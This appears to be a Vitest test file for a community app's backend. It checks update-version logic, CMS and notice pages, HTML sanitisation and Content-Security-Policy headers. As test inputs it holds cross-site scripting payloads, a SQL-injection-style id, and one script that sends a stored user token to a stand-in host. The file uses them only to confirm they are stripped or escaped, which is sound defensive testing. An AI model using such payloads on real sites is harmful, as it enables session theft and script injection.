import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import '../src/modules/commands-and-jobs.ts';
import { runCommand } from '../src/modules/admin/commands.ts';
import { contentSeeder } from '../src/seed/content.ts';
import { build, TEST_OWNER, type TestService } from './helpers.ts';

let service: TestService;

beforeAll(async () => {
  // Version code 5 is the reference for the update table below: 4 is told to update, 5 and 6 are
  // not.
  service = await build({ settings: { appLatestVersionCode: 5, appDownloadUrl: 'https://example.test/lumeno.apk' } });
  await contentSeeder.run({ db: service.db, settings: service.settings });
});

afterAll(async () => {
  await service.close();
});

/**
 * Gives the raw reply, since the page cases look at the status code and headers as well as the
 * body. inject hands the request to the app without opening a network port.
 */
const page = (url: string) => service.app.inject({ method: 'GET', url });

describe('the update check', () => {
  // A missing or unreadable version is treated as outdated, so "v5" gets 1 although its digits
  // match the newest version.
  it.each([
    ['an older version', '4', 1],
    ['the newest version', '5', 0],
    ['a newer version', '6', 0],
    ['no version header', undefined, 1],
    ['a garbled version header', 'v5', 1],
  ])('answers need_update for %s', async (_case, version, needUpdate) => {
    const answer = await service.request<{ need_update: number; download_url: string }>({
      method: 'GET',
      url: '/api/app/update?app_id=1',
      headers: version === undefined ? {} : { 'do-v': version },
    });
    expect(answer.data).toMatchObject({ need_update: needUpdate, download_url: 'https://example.test/lumeno.apk' });
  });

  it('offers no update when no newest version is set', async () => {
    const plain = await build();
    // The finally closes this extra service even when the expectation fails.
    try {
      const answer = await plain.request<{ need_update: number }>({ method: 'GET', url: '/api/app/update?app_id=1', headers: { 'do-v': '1' } });
      expect(answer.data.need_update).toBe(0);
    } finally {
      await plain.close();
    }
  });
});

describe('texts the app shows', () => {
  it('answers the rule center as titled plain-text rules in order', async () => {
    const answer = await service.get<{ faqList: { title: string; content: string }[] }>('/api/faq/rule_center');
    expect(answer.data.faqList.length).toBeGreaterThan(1);
    expect(answer.data.faqList[0]).toEqual({ title: '如何成为会员？', content: expect.any(String) });
    // Looks for "<" directly followed by a letter, so a rule may still contain a lone "<" as in "3
    // < 5".
    expect(answer.data.faqList.some((faq) => /<[a-z]/i.test(faq.content))).toBe(false);
  });

  it('answers the star description and the reward description as HTML', async () => {
    const star = await service.get<{ title: string; content: string }>('/api/cms/star_description');
    expect(star.data.title).toBe('星级说明');
    expect(star.data.content).toContain('<');
    const reward = await service.get<{ content: string }>('/api/cms/task_package_reward_description');
    // Comparing the exact keys shows that this answer, unlike the star description, carries no
    // title.
    expect(Object.keys(reward.data)).toEqual(['content']);
    expect(reward.data.content).toContain('<p>');
  });

  it('answers an empty description when none is written yet', async () => {
    // Removes the row from the shared database for the rest of the run, so this must stay after
    // the case that reads the seeded reward text. The answer is then an empty string, not an
    // error.
    await service.db.deleteFrom('documents').where('slug', '=', 'task_package_reward_description').execute();
    expect((await service.get('/api/cms/task_package_reward_description')).data).toEqual({ content: '' });
  });
});

describe('document pages', () => {
  it.each([
    ['/api/cms/user_agreement', 'Lumeno 用户协议'],
    ['/api/cms/privacy_policy', 'Lumeno 隐私政策'],
    ['/api/notice/content?id=1', '关于 Lumeno 社区正式上线的公告'],
  ])('serves %s as a phone-sized HTML page', async (url, title) => {
    const res = await page(url);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(res.body).toContain('<meta name="viewport" content="width=device-width');
    expect(res.body).toContain(`<h1>${title}</h1>`);
  });

  // "1%20OR%201=1" arrives as "1 OR 1=1" and "1&id=2" sends the id twice. Both begin with the id
  // of an existing notice, so a reader that took only the leading digits or the first value would
  // wrongly serve notice 1.
  it.each(['999', 'abc', '', '1%20OR%201=1', '1&id=2', '-1'])('says "公告不存在" for the notice id %j', async (id) => {
    const res = await page(`/api/notice/content?id=${id}`);
    expect(res.statusCode).toBe(404);
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(res.body).toContain('<h1>公告不存在</h1>');
  });

  it('says "公告不存在" when the address has no id', async () => {
    expect((await page('/api/notice/content')).body).toContain('公告不存在');
  });

  it('shows a notice title as text, not markup', async () => {
    // Inserted straight into the table, bypassing the publish command, so the escaping seen below
    // has to happen when the page is rendered.
    const { id } = await service.db
      .insertInto('notices')
      .values({ title: '<img src=x onerror=alert(1)>', content: '<p>正文</p>', created_at: '2026-12-23 10:00:00' })
      .returning('id')
      .executeTakeFirstOrThrow();
    const res = await page(`/api/notice/content?id=${id}`);
    expect(res.body).toContain('&lt;img src=x onerror=alert(1)&gt;');
    expect(res.body).toContain('<p>正文</p>');
  });
});

describe('maintained HTML in the document pages', () => {
  const publish = async (content: string) => {
    const { id } = (await runCommand({ db: service.db, settings: service.settings, actor: TEST_OWNER }, 'notice:publish', { title: '公告', content })) as { id: number };
    return page(`/api/notice/content?id=${id}`);
  };

  // The patterns also look for words from inside the payload, such as "hacked" or "localStorage",
  // so dropping a tag but leaving its script behind as text still fails.
  it.each([
    ['a script reading the stored token', '<p>正文</p><script>fetch("//x.test/?" + localStorage.user_token)</script>', /<script|localStorage/],
    ['an event handler', '<img src="a.png" onerror="window.hacked = 1">', /onerror|hacked/],
    ['a javascript: link', '<a href="javascript:window.hacked = 1">点我</a>', /javascript:|hacked/],
    ['an svg that runs on load', '<svg onload="window.hacked = 1"><script>window.hacked = 2</script></svg>', /onload|<script|hacked/],
    ['a frame with its own document', '<iframe srcdoc="<script>parent.hacked = 1</script>"></iframe>', /iframe|srcdoc|hacked/],
    ['a form posting elsewhere', '<form action="https://x.test/"><button formaction="https://x.test/">提交</button></form>', /<form|action=/],
    ['a style sheet and a base address', '<style>body{display:none}</style><base href="https://x.test/"><link rel="stylesheet" href="https://x.test/a.css">', /<style>body|<base|<link/],
  ])('removes %s from a notice', async (_case, content, forbidden) => {
    const res = await publish(content);
    expect(res.statusCode).toBe(200);
    // Only what follows the opening main tag is searched, so markup in the page's own head cannot
    // trip a pattern.
    expect(res.body.split('<main>')[1]).not.toMatch(forbidden);
  });

  it('keeps paragraphs, inline styles, pictures and links', async () => {
    const html = '<p style="color: red">红色<b>加粗</b></p><img src="https://x.test/a.png"><a href="https://x.test/">链接</a>';
    // With the main tags on both sides, the content must come through character for character,
    // with nothing added around it.
    expect((await publish(html)).body).toContain(`<main>${html}</main>`);
  });

  // Id 999 has no notice, so the not-found page is held to the same headers as the real ones.
  it.each(['/api/notice/content?id=1', '/api/notice/content?id=999', '/api/cms/user_agreement', '/api/cms/privacy_policy'])(
    'sends %s with a policy that runs no script and lets only the service and the phone shell frame it',
    async (url) => {
      const res = await page(url);
      // Compared as a whole string, so any loosened directive fails. Scripts fall under
      // default-src 'none', but base-uri, form-action and frame-ancestors do not fall back to
      // default-src and have to be spelled out. A bare sandbox grants no exceptions, which blocks
      // scripts a second time.
      expect(res.headers['content-security-policy']).toBe(
        "default-src 'none'; img-src * data:; style-src 'unsafe-inline'; base-uri 'none'; form-action 'none'; frame-ancestors 'self' https://localhost capacitor://localhost; sandbox",
      );
      expect(res.headers['x-content-type-options']).toBe('nosniff');
    },
  );

  it('lets the origins of apps served elsewhere frame the documents', async () => {
    const other = await build({ settings: { appOrigins: ['https://app.example.test'] } });
    try {
      const res = await other.app.inject({ url: '/api/cms/user_agreement' });
      expect(res.headers['content-security-policy']).toContain("frame-ancestors 'self' https://app.example.test https://localhost capacitor://localhost;");
    } finally {
      await other.close();
    }
  });

  it('cleans the agreements as it cleans notices', async () => {
    // Written directly to the table, so the cleaning must take place on serving. This overwrites
    // the seeded agreement for any case added after it.
    await service.db.updateTable('documents').set({ content: '<h2>一、总则</h2><img src=x onerror=alert(1)>' }).where('slug', '=', 'user_agreement').execute();
    const res = await page('/api/cms/user_agreement');
    // The handler is gone and the bare src=x comes back quoted: the HTML is parsed and written out
    // anew, not cut by text replacement.
    expect(res.body).toContain('<h2>一、总则</h2><img src="x">');
  });
});
